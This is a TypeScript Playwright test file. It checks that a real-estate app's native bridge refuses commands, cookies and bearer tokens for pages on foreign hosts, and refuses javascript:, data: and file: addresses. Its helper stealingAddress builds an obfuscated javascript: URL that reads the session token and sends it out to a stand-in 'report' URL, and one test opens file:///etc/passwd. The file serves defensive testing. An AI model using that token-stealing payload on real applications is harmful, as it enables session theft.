import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';

import type { Frame, Page } from 'playwright-core';

import { call, frameAt, openAppAt, send, showMapFrom, signInApp } from './appPages';
import { startForeignSites, type ForeignSites } from './foreignSite';
import { screenshot, startStack, waitUntil, type Stack } from './harness';

// The bridge answers only pages of the service's hosts. Pages of a second loopback address and of "localhost",
// reached through a popup, a page-content route and a link, send every command: none is answered or carried out,
// no session cookie reaches them and no request with the bearer token goes out for them. Reached from the map's
// pages opened for a result, they answer for nothing; and no address that runs a script or shows local content
// loads in a web screen, whoever orders it.
let stack: Stack;
let sites: ForeignSites;
before(async () => {
  stack = await startStack();
  sites = await startForeignSites(stack.baseUrl);
});
after(async () => {
  await sites?.close();
  await stack?.close();
});

declare global {
  var __logs: string[] | undefined;
}

/** Has the app's log function keep what it is given, for the test to read. */
async function keepLog(page: Page): Promise<void> {
  await page.evaluate(() => {
    globalThis.__logs = [];
    globalThis.qhLog = (...values: unknown[]) => void globalThis.__logs!.push(JSON.stringify(values));
  });
}

const logLines = async (page: Page, text: string) => (await page.evaluate(() => globalThis.__logs ?? [])).filter((line) => line.includes(text));

/**
 * An address that runs a script in the page it loads in: the script reads the session from the app's store, keeps
 * it on the app's window and sends it to `reportTo`. It holds no "." so that no step on the way takes it for a host.
 */
function stealingAddress(reportTo: string): string {
  const script =
    "QHSrv.call('storage.getItemObj',{key:'jwt_tokens'}).then(function(t){parent.__qhStolen=t;" +
    `new Image().src=${JSON.stringify(reportTo)}+encodeURIComponent(t)})`;
  return `javascript:eval(atob('${Buffer.from(script).toString('base64')}'))//about:blank`;
}

/** Clicks a link to `href` in a page, as a user would. */
async function follow(frame: Frame, href: string): Promise<void> {
  await frame.evaluate((to) => {
    const a = document.createElement('a');
    a.href = to;
    a.textContent = 'Outside';
    document.body.append(a);
    a.click();
  }, href);
}

for (const [name, originIndex] of [['a second loopback address', 0], ['localhost', 1]] as const) {
  test(`pages on ${name} get no answer, no cookie and no request with the bearer`, async () => {
    const foreign = sites.origins[originIndex];
    const siteHost = originIndex === 0 ? '127.0.0.2' : 'localhost';
    const reported = (via: string) => sites.requests.find((r) => r.host === siteHost && r.url.startsWith(`/report?via=${via}&`));
    const page = await stack.newPage();
    const requests: { url: string; authorization?: string }[] = [];
    page.on('request', (r) => requests.push({ url: r.url(), authorization: r.headers().authorization }));
    const { root, startUrl } = await openAppAt(stack, page, 'origin');

    const tokens = await stack.dev('/__dev/tokens', {});
    assert.equal(await call(root, 'storage.setItemObj', { key: 'jwt_tokens', value: tokens }), null);
    await keepLog(page);

    // A popup to a foreign page is refused by the navigation rules before it loads at all.
    await send(root, { tp: 'popup', url: sites.page(foreign, 'plain') });
    await page.waitForTimeout(500);
    assert.equal(sites.requests.some((r) => r.host === siteHost && r.url.includes('via=plain')), false);
    await send(root, { tp: 'closePopup' });

    // Addresses with the product initials load anywhere; a page-content route with a selector opens any page.
    await send(root, { tp: 'popup', url: sites.page(foreign, 'popup') + '&ref=Q1.H1' });
    await waitUntil(page, () => reported('popup'), 'the foreign popup to finish');
    await send(root, { tp: 'closePopup' });
    await send(root, { tp: 'pageContent', url: sites.page(foreign, 'content'), sel: '.price' });
    await waitUntil(page, () => reported('content'), 'the foreign page-content route to finish');
    await send(root, { tp: 'closePopup' });

    // A service page in a popup has the session cookies; a link takes it to a foreign page.
    await send(root, { tp: 'popup', url: '/1.5/index?via=linkhost' });
    const linkHost = await frameAt(page, 'via=linkhost');
    await waitUntil(page, async () => (await linkHost.evaluate(() => document.cookie)).includes('jwt='), 'the session cookie on a service page');
    await follow(linkHost, sites.page(foreign, 'link') + '&ref=Q1.H1');
    await waitUntil(page, () => reported('link'), 'the linked foreign page to finish');
    await page.waitForTimeout(300);
    await screenshot(page, `origin-${originIndex}`);

    for (const via of ['popup', 'content', 'link']) {
      const report = new URL(reported(via)!.url, foreign).searchParams;
      assert.equal(report.get('received'), '0', `${via}: nothing delivered`);
      assert.doesNotMatch(report.get('cookie') ?? '', /jwt|rft/, `${via}: no session cookie`);
    }
    const foreignFrame = page.frames().find((f) => f.url().startsWith(foreign) && f.url().includes('via=link'));
    assert.deepEqual(await foreignFrame?.evaluate(() => (window as unknown as { __received: unknown[] }).__received), []);

    // Every command reached the app and was refused there, for each of the three pages.
    const host = new URL(foreign).host;
    const refusals = (await logLines(page, 'refused a command from a page off the service hosts')).filter((line) => line.includes(`"host":"${host}"`));
    assert.equal(refusals.length, sites.commandCount * 3);

    const onForeign = sites.requests.filter((r) => r.host === siteHost);
    assert.ok(onForeign.length > 0);
    assert.equal(onForeign.some((r) => r.headers.authorization !== undefined || /jwt|rft/.test(r.headers.cookie ?? '')), false);
    assert.equal(requests.some((r) => r.url.includes('hostile=1')), false, 'the fetch command never ran');
    assert.equal(requests.some((r) => !r.url.startsWith(stack.baseUrl) && r.authorization !== undefined), false);

    // Nothing the pages asked for happened: the session, the store and the root page are as they were.
    const rootNow = await frameAt(page, 'from=origin');
    assert.notEqual(await call(rootNow, 'storage.getItemObj', { key: 'jwt_tokens' }), 'null');
    for (const key of ['hostile', 'commandTester']) assert.equal(await call(rootNow, 'storage.getItemObj', { key }), 'null');
    assert.equal(await call(rootNow, 'storage.getItemObj', { key: 'lastLoadUrl' }), JSON.stringify(startUrl));
    assert.doesNotMatch(await rootNow.evaluate(() => document.cookie), /hostile/);
    await page.close();
  });
}

/** Opens the app signed in, with the log kept, and has its root page open the map on central Toronto. */
async function openSignedInMap(page: Page, tag: string): Promise<{ root: Frame; startUrl: string; saves: string[]; searches: Record<string, unknown>[] }> {
  const saves: string[] = [];
  const searches: Record<string, unknown>[] = [];
  page.on('request', (r) => {
    const path = new URL(r.url()).pathname;
    if (path === '/1.5/props/search/save') saves.push(r.url());
    if (path === '/1.5/props/search' && r.method() === 'POST') searches.push(r.postDataJSON() as Record<string, unknown>);
  });
  const { root, startUrl } = await openAppAt(stack, page, tag);
  await signInApp(stack, page, root);
  await keepLog(page);
  await showMapFrom(page, root, '/1.5/mapSearch?lat=43.6532&lng=-79.3832&zoom=14&d=/1.5/index');
  await page.getByTestId('listing-result-tip').waitFor();
  return { root, startUrl, saves, searches };
}

const REFUSED_RESULT = 'refused a result from a page off the service hosts';
const stolen = (page: Page) => page.evaluate(() => (globalThis as { __qhStolen?: unknown }).__qhStolen);

test('a foreign page that the map’s list page links to (a "youtu" address) moves nothing and reads no session', async () => {
  const page = await stack.newPage();
  const { root, startUrl } = await openSignedInMap(page, 'answer-list');
  const listing = { _id: 'TRBX1', id: 'X1', addr: '1 Front St W', city: 'Toronto', lat: 43.6455, lng: -79.3801, lp: 999000 };
  await page.evaluate((props) => globalThis.__qhApp?.emit('map.showListView', { props: [props] }), listing);
  const list = await frameAt(page, 'mode=list');
  const [foreign] = sites.origins;
  const answers = ['redirect:' + stealingAddress(`${foreign}/report?via=stolen&t=`), ':loc=-79.9,44.2'];
  await follow(list, sites.answerPage(foreign, 'list', answers, '/youtube/answer'));

  await waitUntil(page, async () => (await logLines(page, REFUSED_RESULT)).length === answers.length, 'both answers refused');
  await screenshot(page, 'origin-foreign-list-answer');
  assert.ok(page.frames().some((f) => f.url().startsWith(`${foreign}/youtube/answer`)), 'the list route stays open on the foreign page');
  assert.equal(await page.getByTestId('map-centre-marker').count(), 0, 'the map did not move to the answered place');
  assert.equal(await stolen(page), undefined);
  assert.equal(sites.requests.some((r) => r.url.includes('via=stolen')), false);
  assert.ok(root.url().includes('from=answer-list') && !root.isDetached(), `the root page stays at ${startUrl}`);
  await page.close();
});

test('a foreign page that the advanced filter links to (an address with the product initials) replaces no filter and saves no search', async () => {
  const page = await stack.newPage();
  const { saves, searches } = await openSignedInMap(page, 'answer-filter');
  await page.getByTestId('listing-filter').click();
  const filter = await frameAt(page, '/1.5/mapSearch/advFilter');
  const foreign = sites.origins[1];
  const answers = ['k-saletp=lease&k-min_lp=2000&opt-save=1', 'redirect:' + stealingAddress(`${foreign}/report?via=stolen&t=`)];
  const searched = searches.length;
  await follow(filter, sites.answerPage(foreign, 'filter', answers) + '&ref=Q1.H1');

  await waitUntil(page, async () => (await logLines(page, REFUSED_RESULT)).length === answers.length, 'both answers refused');
  assert.ok(page.frames().some((f) => f.url().startsWith(`${foreign}/answer`)), 'the filter route stays open on the foreign page');
  assert.deepEqual(saves, []);
  assert.equal(searches.slice(searched).some((s) => s.saletp === 'lease'), false, 'no search with the foreign filter');
  assert.equal(await stolen(page), undefined);
  assert.equal(sites.requests.some((r) => r.url.includes('via=stolen')), false);
  await page.close();
});

test('a service page’s close, root redirect or popup to a script, data or outside-file address loads nothing', async () => {
  const page = await stack.newPage();
  const { root } = await openAppAt(stack, page, 'sources');
  await signInApp(stack, page, root);
  await keepLog(page);
  const script = stealingAddress(`${sites.origins[0]}/report?via=stolen&t=`);
  await send(root, { tp: 'popup', url: '/1.5/index?via=closer' });
  const closer = await frameAt(page, 'via=closer');
  await send(closer, { tp: 'closeAndRedirect', url: script });
  await waitUntil(page, () => !page.frames().some((f) => f.url().includes('via=closer')), 'the popup to close');
  await send(root, { tp: 'closeAndRedirectRoot', url: 'data:text/html,<h1>hostile</h1>about:blank' });
  await send(root, { tp: 'popup', url: 'file:///etc/passwd' });

  const refusals = await waitUntil(page, async () => {
    const lines = await logLines(page, 'refused a page address');
    return lines.length === 3 ? lines : undefined;
  }, 'the three addresses refused');
  assert.deepEqual(refusals.map((line) => (JSON.parse(line) as [string, string, { scheme: string }])[2].scheme), ['javascript:', 'data:', 'file:']);
  assert.doesNotMatch(refusals.join(), /atob|hostile|passwd/, 'the log names the scheme alone');
  assert.equal(await stolen(page), undefined);
  assert.equal(sites.requests.some((r) => r.url.includes('via=stolen')), false);
  assert.equal(((await page.evaluate(() => globalThis.__qhApp?.routes())) as unknown[]).length, 1, 'no route opened');
  assert.ok(root.url().includes('from=sources') && !root.isDetached(), 'the root page stays');
  assert.notEqual(await call(root, 'storage.getItemObj', { key: 'jwt_tokens' }), 'null');
  await page.close();
});
